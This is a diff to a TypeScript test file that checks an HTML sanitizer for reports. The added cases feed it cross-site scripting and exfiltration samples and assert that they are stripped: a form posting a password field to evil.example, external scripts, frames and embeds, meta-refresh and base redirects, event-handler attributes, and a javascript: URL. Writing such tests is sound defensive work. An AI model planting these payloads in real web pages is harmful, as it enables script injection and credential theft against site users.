@@ -5,6 +5,11 @@ const REPORT =
   '<html><head><style nonce="guess">td{border:1px solid}</style><script>alert(1)</script></head>' +
   '<body><img src="x.png" onerror="alert(2)"><p>Über</p></body></html>';
 
+/** A report with `head` in its head and `body` between two texts that must stay. */
+function report(head: string, body: string): string {
+  return `<html><head>${head}</head><body><p>before</p>${body}<p>after</p></body></html>`;
+}
+
 describe('sanitizeReportHtml', () => {
   it('drops scripts and handlers and keeps the text', () => {
     const clean = sanitizeReportHtml(REPORT);
@@ -12,10 +17,45 @@ describe('sanitizeReportHtml', () => {
     expect(clean).toContain('<p>Über</p>');
   });
 
+  it.each<[string, string, string]>([
+    ['form', '', '<form action="https://evil.example/steal"><input name="pw"></form>'],
+    ['iframe', '', '<iframe src="https://evil.example/"></iframe>'],
+    ['object', '', '<object data="https://evil.example/x.swf"></object>'],
+    ['embed', '', '<embed src="https://evil.example/x.swf">'],
+    ['base', '<base href="https://evil.example/">', ''],
+    ['meta', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
+    ['link', '<link rel="stylesheet" href="https://evil.example/x.css">', ''],
+    [
+      'script',
+      '<script>parent.postMessage(1, "*")</script>',
+      '<script src="https://evil.example/x.js"></script>',
+    ],
+  ])('removes every <%s>, and keeps the text around it', (tag, head, body) => {
+    const clean = sanitizeReportHtml(report(head, body), 'n0nce');
+    expect(clean).not.toMatch(new RegExp(`<${tag}\\b`, 'i'));
+    expect(clean).not.toContain('evil.example');
+    expect(clean).toContain('<p>before</p>');
+    expect(clean).toContain('<p>after</p>');
+  });
+
+  it.each<[string, string]>([
+    ['onclick', '<p onclick="alert(1)">x</p>'],
+    ['onerror', '<img src="x.png" onerror="alert(1)">'],
+    ['onload', '<svg onload="alert(1)"></svg>'],
+    ['onmouseover', '<a href="#top" onmouseover="alert(1)">x</a>'],
+    ['onfocus', '<input autofocus onfocus="alert(1)">'],
+    ['onanimationstart', '<div style="animation:x" onanimationstart="alert(1)">x</div>'],
+    ['a script URL', '<a href="javascript:alert(1)">x</a>'],
+  ])('removes %s', (_name, body) => {
+    const clean = sanitizeReportHtml(report('', body), 'n0nce');
+    expect(clean).not.toMatch(/\son\w+=|javascript:|alert/i);
+    expect(clean).toContain('<p>after</p>');
+  });
+
   it.each([
-    ['the page nonce', 'n0nce', 'nonce="n0nce"'],
-    ['no nonce', undefined, '<style>'],
-  ])('gives the report style sheets %s, never the one the report brought', (_name, nonce, expected) => {
+    ['the page nonce', 'n0nce', '<style nonce="n0nce">td{border:1px solid}</style>'],
+    ['no nonce', undefined, '<style>td{border:1px solid}</style>'],
+  ])('keeps the report style sheet with %s, never the one the report brought', (_name, nonce, expected) => {
     const clean = sanitizeReportHtml(REPORT, nonce);
     expect(clean).toContain(expected);
     expect(clean).not.toContain('guess');
